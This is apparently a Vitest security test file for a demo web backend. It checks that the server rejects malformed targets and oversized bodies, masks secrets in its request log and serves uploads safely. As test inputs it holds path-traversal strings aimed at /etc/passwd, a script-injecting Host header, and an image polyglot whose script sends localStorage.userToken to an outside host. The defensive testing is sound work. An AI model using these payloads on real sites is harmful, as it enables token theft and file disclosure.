// @vitest-environment node
// The demo backend under hostile requests: it answers them, runs nothing of
// theirs, loses nothing, and keeps its memory and its request log bounded.
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import type { Server } from 'node:http'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { connect, type AddressInfo } from 'node:net'
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { createDemoServer, LOG_LIMITS, originOf, requestTarget } from './server'
import { BODY_LIMITS } from './body'
import { pages } from './pages'
import { pngBytes, webmBytes } from './testkit'

let server: Server
let port = 0
let base = ''

beforeAll(async () => {
  server = await createDemoServer({ pages })
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
  port = (server.address() as AddressInfo).port
  base = `http://127.0.0.1:${port}`
})

afterAll(async () => {
  await new Promise((resolve) => server?.close(resolve))
})

beforeEach(async () => {
  await fetch(`${base}/__demo/reset`, { method: 'POST' })
})

/** Sends raw bytes as they stand (fetch would normalise the target) and answers the reply's status and text. */
function raw(head: string, body: Buffer = Buffer.alloc(0)): Promise<{ status: number; text: string }> {
  return new Promise((resolve, reject) => {
    const socket = connect(port, '127.0.0.1')
    const chunks: Buffer[] = []
    socket.on('data', (chunk) => chunks.push(chunk))
    socket.on('error', reject)
    socket.on('close', () => {
      const text = Buffer.concat(chunks).toString('utf8')
      resolve({ status: Number(/^HTTP\/1\.1 (\d{3})/.exec(text)?.[1] ?? 0), text })
    })
    // written, not ended: a half-closed socket may be dropped before an answer that takes a moment
    socket.write(Buffer.concat([Buffer.from(head, 'latin1'), body]))
  })
}

const rawGet = (target: string) => raw(`GET ${target} HTTP/1.1\r\nHost: localhost\r\nConnection: close\r\n\r\n`)

async function api<T = unknown>(path: string, fields: Record<string, string>, headers: Record<string, string> = {}): Promise<{ code: number; msg: string; data: T }> {
  const reply = await fetch(`${base}/Api${path}`, { method: 'POST', body: new URLSearchParams(fields), headers })
  return (await reply.json()) as { code: number; msg: string; data: T }
}

const login = async (mobile = '13800000002') => (await api<{ token: string }>('/login', { username: mobile, password: '123456' })).data.token

const requests = async () => (await (await fetch(`${base}/__demo/requests`)).json()) as { path: string; fields: Record<string, string>; files: string[] }[]

describe('a request target it cannot read', () => {
  it.each(['//[', 'http://[', '//a:b@[::1', '//:99999/', '//a%20b/', '//[::1]:99999/', '/%', '/%zz', '/%E0%A4%A', '/Api/%zz', '*'])(
    'answers %s with 400 and goes on with every session and all data',
    async (target) => {
      const token = await login()
      expect((await rawGet(target)).status).toBe(400)
      const mine = await api('/index/get_user_utype', { token })
      expect(mine).toMatchObject({ code: 200, data: { utype: '2' } })
    },
  )

  it.each([
    ['/Api/login', '/Api/login'],
    ['http://localhost/Api/login', '/Api/login'],
    ['/uploads/a%20b.png?x=%zz', '/uploads/a%20b.png'],
  ])('still reads the target %s', (target, path) => {
    expect(requestTarget(target)?.pathname).toBe(path)
  })

  it('answers a malformed percent-encoding in an API path with 400, not 500', async () => {
    const reply = await raw('POST /Api/login/%E0%A4%A HTTP/1.1\r\nHost: localhost\r\nContent-Length: 0\r\nConnection: close\r\n\r\n')
    expect(reply.status).toBe(400)
  })

  it.each([
    ['localhost:5401', 'http://localhost:5401'],
    ['127.0.0.1', 'http://127.0.0.1'],
    ['[::1]:5401', 'http://[::1]:5401'],
    ['evil.example/"><script>', 'http://localhost'],
    ['a b', 'http://localhost'],
    [undefined, 'http://localhost'],
  ])('names addresses in replies by the Host %j only when it is a host name', (host, origin) => {
    expect(originOf(host)).toBe(origin)
  })
})

describe('the built files', () => {
  it.each(['/%2e%2e/%2e%2e/etc/passwd', '/..%2f..%2fetc%2fpasswd', '/index.html%00.png', '/%5c..%5c..%5cetc%5cpasswd'])('serves nothing outside the build for %s, and goes on', async (target) => {
    const dist = mkdtempSync(join(tmpdir(), 'lanhe-hostile-'))
    writeFileSync(join(dist, 'index.html'), '<!doctype html><title>岚禾</title>')
    const own = await createDemoServer({ staticDir: dist })
    await new Promise<void>((resolve) => own.listen(0, '127.0.0.1', resolve))
    const at = `http://127.0.0.1:${(own.address() as AddressInfo).port}`
    try {
      const reply = await new Promise<number>((resolve, reject) => {
        const socket = connect((own.address() as AddressInfo).port, '127.0.0.1')
        const chunks: Buffer[] = []
        socket.on('data', (chunk) => chunks.push(chunk))
        socket.on('error', reject)
        socket.on('close', () => resolve(Number(/^HTTP\/1\.1 (\d{3})/.exec(Buffer.concat(chunks).toString('latin1'))?.[1] ?? 0)))
        // written, not ended: a half-closed socket may be dropped before an answer that takes a moment
        socket.write(`GET ${target} HTTP/1.1\r\nHost: localhost\r\nConnection: close\r\n\r\n`)
      })
      expect(reply).toBe(404)
      expect((await fetch(`${at}/`)).status).toBe(200)
    } finally {
      await new Promise((resolve) => own.close(resolve))
      rmSync(dist, { recursive: true, force: true })
    }
  })
})

describe('bodies without limit', () => {
  it('refuses a feedback larger than the limit with 413 and the envelope, before it is read, and logs none of it', async () => {
    const token = await login()
    const huge = Buffer.alloc(BODY_LIMITS.other + 1, 'a')
    const reply = await raw(
      `POST /Api/Company/feedback HTTP/1.1\r\nHost: localhost\r\nContent-Type: application/x-www-form-urlencoded\r\nContent-Length: ${huge.length + 9}\r\nConnection: close\r\n\r\n`,
      Buffer.concat([Buffer.from('contents='), huge]),
    )
    expect(reply.status).toBe(413)
    expect(JSON.parse(reply.text.slice(reply.text.indexOf('\r\n\r\n') + 4))).toMatchObject({ code: 413, msg: '请求内容过大' })
    const logged = (await requests()).filter((r) => r.path === '/Company/feedback')
    expect(logged).toEqual([{ path: '/Company/feedback', fields: {}, files: [] }])
    expect((await api('/index/get_user_utype', { token })).code).toBe(200)
  })

  it('refuses a body sent in chunks once it outgrows the limit', async () => {
    const chunk = Buffer.alloc(256 * 1024, 'a')
    const chunked = Buffer.concat(Array.from({ length: 5 }, () => Buffer.concat([Buffer.from(`${chunk.length.toString(16)}\r\n`), chunk, Buffer.from('\r\n')])))
    const reply = await raw('POST /Api/Company/feedback HTTP/1.1\r\nHost: localhost\r\nTransfer-Encoding: chunked\r\nConnection: close\r\n\r\n', chunked)
    expect(reply.status).toBe(413)
  })

  it.each([
    ['/upload/avatar', BODY_LIMITS.picture, '图片容量过大'],
    ['/upload/Upload_movie', BODY_LIMITS.video, '视频大小不能超过50M'],
    ['/__demo/fault', BODY_LIMITS.other, undefined],
  ])('answers an upload to %s larger than its limit with 413 and what is too big', async (path, limit, msg) => {
    const reply = await raw(`POST ${path.startsWith('/__') ? path : `/Api${path}`} HTTP/1.1\r\nHost: localhost\r\nContent-Type: application/x-www-form-urlencoded\r\nContent-Length: ${limit + 1}\r\nConnection: close\r\n\r\n`)
    expect(reply.status).toBe(413)
    if (msg) expect(reply.text).toContain(msg)
  })
})

describe('the request log', () => {
  it.each([
    ['/login/msglog', { mobile: '13800000002', code: '1234' }],
    ['/wepay/demo_notify', { out_trade_no: 'LH1', notify_id: 'n-1', notify_time: '1', sign: 'ab'.repeat(32), total_amount: '30', trade_status: 'TRADE_SUCCESS' }],
    ['/index/withdraw', { token: 't', money: '20', aliuser: 'seeker@example.com', aliname: '张小明', txtype: 'ali' }],
    ['/login', { username: '13800000002', password: '123456' }],
  ])('masks the secrets of %s as it masks tokens and passwords', async (path, fields) => {
    await api(path, fields)
    const entry = (await requests()).find((r) => r.path === path)
    const secret = /token|password|code|notify_id|sign|aliuser|aliname/
    for (const [name, value] of Object.entries(fields)) expect([name, entry?.fields[name]]).toEqual([name, secret.test(name) ? '***' : value])
  })

  it('keeps a long value short, yet tells two long values apart', async () => {
    const token = await login()
    for (const colour of [10, 20] as const) await api('/upload/avatar', { token, base64_string: pngBytes(64, 64, [colour, 1, 1]).toString('base64') })
    const logged = (await requests()).filter((r) => r.path === '/upload/avatar').map((r) => r.fields.base64_string)
    expect(logged).toHaveLength(2)
    for (const value of logged) expect(value.length).toBeLessThan(LOG_LIMITS.value)
    expect(new Set(logged).size).toBe(2)
  })

  it('logs an unknown path without what it carried', async () => {
    await api('/no/such/path', { anything: 'x'.repeat(5000) })
    expect((await requests()).filter((r) => r.path === '/no/such/path')).toEqual([{ path: '/no/such/path', fields: {}, files: [] }])
  })

  it('keeps only the latest requests', async () => {
    const sends = LOG_LIMITS.entries + 20
    for (let i = 0; i < sends; i += 100) await Promise.all(Array.from({ length: Math.min(100, sends - i) }, (_, k) => api('/index/get_user_utype', { token: '', n: String(i + k) })))
    const log = await requests()
    expect(log).toHaveLength(LOG_LIMITS.entries)
    expect(log.map((r) => Number(r.fields.n))).toContain(sends - 1)
  }, 30_000)
})

describe('what users uploaded, served back', () => {
  async function uploadVideo(token: string, bytes: Buffer, type: string, path = '/upload/Upload_movie') {
    const form = new FormData()
    form.set('token', token)
    form.set('video', new File([new Uint8Array(bytes)], 'clip', { type }))
    return (await (await fetch(`${base}/Api${path}`, { method: 'POST', body: form })).json()) as { code: number; msg: string }
  }

  it('serves an uploaded picture with its checked type, never sniffed and never as a page', async () => {
    const token = await login()
    const reply = await api<{ path: string }>('/upload/avatar', { token, base64_string: pngBytes().toString('base64') })
    const served = await fetch(new URL(reply.data.path).pathname.replace(/^/, base))
    expect(served.status).toBe(200)
    expect(served.headers.get('content-type')).toBe('image/png')
    expect(served.headers.get('x-content-type-options')).toBe('nosniff')
    expect(served.headers.get('content-security-policy')).toContain('sandbox')
  })

  it('keeps a picture without the page hidden behind it', async () => {
    const token = await login()
    const picture = pngBytes()
    const polyglot = Buffer.concat([picture, Buffer.from('<html><script>fetch("//x/?"+localStorage.userToken)</script>')])
    const reply = await api<{ path: string }>('/upload/avatar', { token, base64_string: polyglot.toString('base64') })
    expect(reply.code).toBe(200)
    const served = Buffer.from(await (await fetch(`${base}${new URL(reply.data.path).pathname}`)).arrayBuffer())
    expect(served.equals(picture)).toBe(true)
  })

  it('refuses a page declared as a company video, and keeps the company video it had', async () => {
    const token = await login('13800000001')
    const before = await api<{ com_info: { video: string } }>('/index/com_info', { token })
    const reply = await uploadVideo(token, Buffer.from('<html><script>alert(localStorage.userToken)</script></html>'), 'video/x,text/html')
    expect(reply).toMatchObject({ code: 404, msg: '只能上传视频文件' })
    expect((await api<{ com_info: { video: string } }>('/index/com_info', { token })).data.com_info.video).toBe(before.data.com_info.video)
  })

  it('serves a company video with the type its bytes show, whatever was declared', async () => {
    const token = await login('13800000001')
    expect((await uploadVideo(token, webmBytes(), 'video/x,text/html')).code).toBe(200)
    const address = (await api<{ com_info: { video: string } }>('/index/com_info', { token })).data.com_info.video
    const served = await fetch(`${base}${new URL(address).pathname}`)
    expect(served.headers.get('content-type')).toBe('video/webm')
    expect(served.headers.get('content-security-policy')).toContain('sandbox')
  })
})
